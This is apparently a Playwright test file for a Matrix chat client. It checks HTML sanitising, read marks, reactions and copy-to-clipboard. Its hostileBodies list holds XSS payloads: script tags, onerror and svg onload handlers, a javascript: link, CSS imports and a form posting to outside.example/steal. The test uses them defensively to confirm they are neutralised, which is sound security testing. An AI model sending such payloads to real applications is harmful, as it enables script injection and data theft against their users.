// Message rows in Chromium against the local stack: another member's hostile bodies run nothing and
// load nothing from outside, read marks follow the other members' receipts, and "Copy text" copies
// without the clipboard permission.
import { expect, test, type Page } from "@playwright/test";
import type { MsgType } from "matrix-js-sdk";
import { createMember, stackInfo, type TestMember } from "./stack/control";
import { expectNoSeriousA11yFindings } from "./support/a11y";
import { matrixRequest, startDrivenMember } from "./support/matrixMember";
import { isConnected, openRoom, signIn } from "./support/shell";

const desktop = { width: 1280, height: 800 };
const phone = { width: 390, height: 844 };
const enc = encodeURIComponent;

async function groupWith(me: TestMember, others: TestMember[], name: string): Promise<string> {
  const { room_id: roomId } = await matrixRequest<{ room_id: string }>(me, "POST", "/createRoom", {
    name,
    preset: "private_chat",
    invite: others.map((other) => other.matrixId),
  });
  await Promise.all(others.map((other) => matrixRequest(other, "POST", `/join/${enc(roomId)}`, {})));
  return roomId;
}

const readUpTo = (member: TestMember, roomId: string, eventId: string) =>
  matrixRequest(member, "POST", `/rooms/${enc(roomId)}/receipt/m.read/${enc(eventId)}`, {});

async function screenshots(page: Page, name: string) {
  for (const [size, label] of [
    [desktop, "desktop"],
    [phone, "phone"],
  ] as const) {
    await page.setViewportSize(size);
    for (const theme of ["light", "dark"] as const) {
      await page.emulateMedia({ colorScheme: theme });
      await page.evaluate(
        (mode) => document.documentElement.classList.toggle("dark", mode === "dark"),
        theme,
      );
      await page.waitForTimeout(150);
      await page.screenshot({
        animations: "disabled",
        path: test.info().outputPath(`${name}-${label}-${theme}.png`),
      });
    }
  }
  await page.setViewportSize(desktop);
}

// Each body carries a marker word that must stay readable.
const hostileBodies: [string, string][] = [
  ["script", "<p>marker-script</p><script>window.__pwned = 'script'</script>"],
  ["onerror", '<img src="x" onerror="window.__pwned = \'onerror\'">marker-onerror'],
  ["javascript", "<a href=\"JaVaScRiPt:window.__pwned='link'\">marker-javascript</a>"],
  ["svg", "<svg onload=\"window.__pwned = 'svg'\"><text>marker-svg</text></svg>"],
  [
    "style",
    '<p style="background:url(https://outside.example/bg.png)">marker-style</p><style>@import url(https://outside.example/x.css);</style>',
  ],
  [
    "form",
    '<form action="https://outside.example/steal"><input name="p" value="v"><button>marker-form</button></form>',
  ],
  ["image", '<img src="https://outside.example/pixel.png">marker-image'],
  ["lookalike", '<a href="https://matrix.to.outside.example/#/@boss:orlumo.test">marker-lookalike</a>'],
];

test.describe("message rows", () => {
  test.use({ viewport: desktop });

  test("another member's hostile bodies run no script, load nothing from outside and open no odd address", async ({
    page,
    context,
  }) => {
    const [me, other] = await Promise.all([createMember(), startDrivenMember()]);
    const roomId = await groupWith(me, [], "Hostile");
    await matrixRequest(me, "POST", `/rooms/${enc(roomId)}/invite`, { user_id: other.matrixId });
    await other.client.joinRoom(roomId);
    for (const [, html] of hostileBodies) {
      await other.client.sendMessage(roomId, {
        msgtype: "m.text" as MsgType.Text,
        body: "plain fallback",
        format: "org.matrix.custom.html",
        formatted_body: html,
      });
    }
    await other.client.sendMessage(roomId, {
      msgtype: "m.text" as MsgType.Text,
      body: "marker-plain ![outside](https://outside.example/md.png) <script>window.__pwned='plain'</script>",
    });

    const origins = stackInfo().origins;
    // The app's own pictures of its built-in apps catalog come from the maker's image host.
    const appAssets = "https://images.orlumo.com";
    // By host: the shared stack's apps feed may name a picture on the emulator under another scheme.
    const allowed = new Set(
      [origins.web, origins.homeserver, origins.backend, origins.brindle, appAssets].map(
        (o) => new URL(o).host,
      ),
    );
    const outside: string[] = [];
    const popups: string[] = [];
    const dialogs: string[] = [];
    page.on("dialog", (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    page.on("request", (request) => {
      const url = new URL(request.url());
      if (url.protocol.startsWith("http") && !allowed.has(url.host)) outside.push(request.url());
    });
    context.on("page", (popup) => {
      popups.push(popup.url());
      void popup.close();
    });
    // Nothing leaves the machine for an outside address, whoever asks.
    await context.route(/outside\.example/, (route) => route.fulfill({ status: 204, body: "" }));

    await signIn(page, me);
    await openRoom(page, "Hostile");
    const viewport = page.getByTestId("conversation-viewport");
    for (const [name] of hostileBodies) await expect(viewport.getByText(`marker-${name}`)).toBeVisible();
    await expect(viewport.getByText(/marker-plain/)).toBeVisible();
    // A plain body shows the typed tag as text.
    await expect(viewport.getByText(/<script>/)).toBeVisible();

    const rows = viewport.locator('[data-testid^="message-"]');
    const links = rows.locator("a");
    const count = await links.count();
    expect(count).toBeGreaterThanOrEqual(1);
    for (let i = 0; i < count; i += 1) {
      const link = links.nth(i);
      const href = await link.getAttribute("href");
      expect(["http:", "https:", "mailto:"]).toContain(new URL(href!).protocol);
      expect(await link.getAttribute("rel")).toBe("noopener noreferrer nofollow");
      expect(await link.getAttribute("title")).toBe(new URL(href!).href);
      await link.hover();
      await link.click();
    }
    // The texts of links that were refused are plain text: clicking them opens nothing.
    await viewport.getByText("marker-javascript").click();
    await viewport.getByText("marker-form").click();
    await page.waitForTimeout(500);

    const bodies = viewport.locator(".message-body");
    expect(
      await bodies.locator("script, img, svg, form, input, button, iframe, style, link, base, meta").count(),
    ).toBe(0);
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(outside).toEqual([]);
    for (const popup of popups) expect(popup).toMatch(/^https?:/);
    // The look-alike is a link to where it really goes, never a chip.
    expect(await viewport.locator("[data-user-chip]").count()).toBe(0);

    context.removeAllListeners("page");
    await expectNoSeriousA11yFindings(page, '[data-testid="conversation-view"]');
    await screenshots(page, "hostile-rows");
    other.client.stopClient();
  });

  test("a conversation of runs, replies, mentions, reactions and a thread reads well on both sizes and themes", async ({
    page,
  }) => {
    const [me, other] = await Promise.all([createMember(), startDrivenMember()]);
    const roomId = await groupWith(me, [], "Weekend");
    await matrixRequest(me, "POST", `/rooms/${enc(roomId)}/invite`, { user_id: other.matrixId });
    await other.client.joinRoom(roomId);
    const mine = await matrixRequest<{ event_id: string }>(
      me,
      "PUT",
      `/rooms/${enc(roomId)}/send/m.room.message/m1-${Date.now()}`,
      { msgtype: "m.text", body: "Anyone up for a hike on Saturday?" },
    );
    const say = (content: Record<string, unknown>) =>
      other.client.sendMessage(roomId, { msgtype: "m.text" as MsgType.Text, ...content } as never);
    await say({
      body: "Yes! Bring the map",
      "m.relates_to": { "m.in_reply_to": { event_id: mine.event_id } },
    });
    await say({
      body: `${me.username} can you check the weather?`,
      format: "org.matrix.custom.html",
      formatted_body: `<a href="https://matrix.to/#/${enc(me.matrixId)}">${me.username}</a> can you check the <strong>weather</strong>? See <a href="https://example.org/forecast">the forecast</a>`,
      "m.mentions": { user_ids: [me.matrixId] },
    });
    const last = await say({ body: "**@everyone** meet at 8" });
    await other.client.sendEvent(
      roomId,
      "m.reaction" as never,
      {
        "m.relates_to": { rel_type: "m.annotation", event_id: mine.event_id, key: "👍" },
      } as never,
    );
    await other.client.sendMessage(roomId, mine.event_id, {
      msgtype: "m.text" as MsgType.Text,
      body: "I'll bring snacks",
    } as never);
    await readUpTo(other, roomId, last.event_id);

    await signIn(page, me);
    await openRoom(page, "Weekend");
    const view = page.getByTestId("conversation-viewport");
    await expect(view.locator("[data-everyone-chip]")).toHaveCount(1);
    await expect(view.locator("[data-user-chip]")).toHaveCount(1);
    await expect(view.locator("[data-mention-highlight]")).toHaveCount(1);
    await expect(view.locator("[data-reply-quote]")).toContainText("Anyone up for a hike");
    await expect(view.locator('[data-reaction="👍"]')).toHaveText(/1/);
    await expect(view.locator("[data-thread-badge]")).toContainText("1 reply");
    await expect(view.locator("[data-delivery]").first()).toHaveAttribute("data-delivery", "read-by");
    await expectNoSeriousA11yFindings(page, '[data-testid="conversation-view"]');
    await screenshots(page, "conversation-rows");
    other.client.stopClient();
  });

  test("a direct chat's read mark goes from ✓ to ✓✓, and older messages keep ✓✓ after a later read", async ({
    page,
  }) => {
    const [me, other] = await Promise.all([createMember(), startDrivenMember()]);
    const { room_id: roomId } = await matrixRequest<{ room_id: string }>(me, "POST", "/createRoom", {
      preset: "trusted_private_chat",
      is_direct: true,
      invite: [other.matrixId],
    });
    await matrixRequest(me, "PUT", `/user/${enc(me.matrixId)}/account_data/m.direct`, {
      [other.matrixId]: [roomId],
    });
    await other.client.joinRoom(roomId);
    await signIn(page, me);
    await page.goto(`/chats#/room/${enc(roomId)}`);
    await expect(page.getByTestId("conversation-title")).not.toHaveText("");

    const input = page.getByTestId("input-message");
    const send = async (text: string) => {
      await input.fill(text);
      await input.press("Enter");
      const row = page.locator('[data-testid^="message-"]').filter({ hasText: text });
      await expect(row.locator("[data-delivery]")).toHaveAttribute("data-delivery", "sent", {
        timeout: 20_000,
      });
      const id = (await row.getAttribute("data-testid"))!.slice("message-".length);
      return { row, id };
    };
    const first = await send("First for the partner");
    await expect(first.row.locator("[data-delivery]")).toHaveText("✓");
    await readUpTo(other, roomId, first.id);
    await expect(first.row.locator("[data-delivery]")).toHaveText("✓✓", { timeout: 20_000 });
    await expect(first.row.locator("[data-delivery]")).toHaveAttribute("title", "Read");

    const second = await send("Second for the partner");
    await expect(second.row.locator("[data-delivery]")).toHaveText("✓");
    await expect(first.row.locator("[data-delivery]")).toHaveText("✓✓");
    await readUpTo(other, roomId, second.id);
    await expect(second.row.locator("[data-delivery]")).toHaveText("✓✓", { timeout: 20_000 });
    // The receipt moved past the first message; it stays read.
    await expect(first.row.locator("[data-delivery]")).toHaveText("✓✓");
    other.client.stopClient();
  });

  test("a group message read by four shows three avatars and +1", async ({ page }) => {
    const [me, ...readers] = await Promise.all([
      createMember(),
      createMember(),
      createMember(),
      createMember(),
      createMember(),
    ]);
    const roomId = await groupWith(me, readers, "Readers");
    await signIn(page, me);
    await openRoom(page, "Readers");
    const input = page.getByTestId("input-message");
    await input.fill("Who has seen this?");
    await input.press("Enter");
    const row = page.locator('[data-testid^="message-"]').filter({ hasText: "Who has seen this?" });
    const mark = row.locator("[data-delivery]");
    await expect(mark).toHaveAttribute("data-delivery", "sent", { timeout: 20_000 });
    const id = (await row.getAttribute("data-testid"))!.slice("message-".length);

    for (const [index, reader] of readers.entries()) {
      await readUpTo(reader, roomId, id);
      await expect(mark.locator("[data-reader]")).toHaveCount(Math.min(index + 1, 3), { timeout: 20_000 });
    }
    await expect(mark).toHaveText(/\+1$/);
    await mark.hover();
    await expect(page.getByRole("tooltip")).toContainText("Read by ");
    await screenshots(page, "read-marks");
  });

  test('"Copy text" copies when the clipboard refuses and says "Message copied"', async ({
    page,
    context,
  }) => {
    const [me, other] = await Promise.all([createMember(), startDrivenMember()]);
    const roomId = await groupWith(me, [], "Copying");
    await matrixRequest(me, "POST", `/rooms/${enc(roomId)}/invite`, { user_id: other.matrixId });
    await other.client.joinRoom(roomId);
    await other.client.sendMessage(roomId, {
      msgtype: "m.text" as MsgType.Text,
      body: "  Copy me, please  ",
    });

    await signIn(page, me);
    // Chromium here writes to the clipboard whatever its permission says, so the page's clipboard
    // refuses as a web view without the permission does.
    await page.addInitScript(() => {
      navigator.clipboard.writeText = () =>
        Promise.reject(new DOMException("Write permission denied.", "NotAllowedError"));
    });
    await page.reload();
    await expect.poll(() => isConnected(page), { timeout: 30_000 }).toBe(true);
    expect(
      await page.evaluate(() =>
        navigator.clipboard.writeText("probe").then(
          () => "written",
          () => "refused",
        ),
      ),
    ).toBe("refused");
    await openRoom(page, "Copying");
    const bubble = page.locator("[data-bubble]").filter({ hasText: "Copy me, please" });
    await bubble.click({ button: "right" });
    await page.getByRole("menuitem", { name: "Copy text" }).click();
    await expect(page.getByText("Message copied")).toBeVisible();
    // The text reached the clipboard itself.
    await context.grantPermissions(["clipboard-read"]);
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe("Copy me, please");
    other.client.stopClient();
  });
});
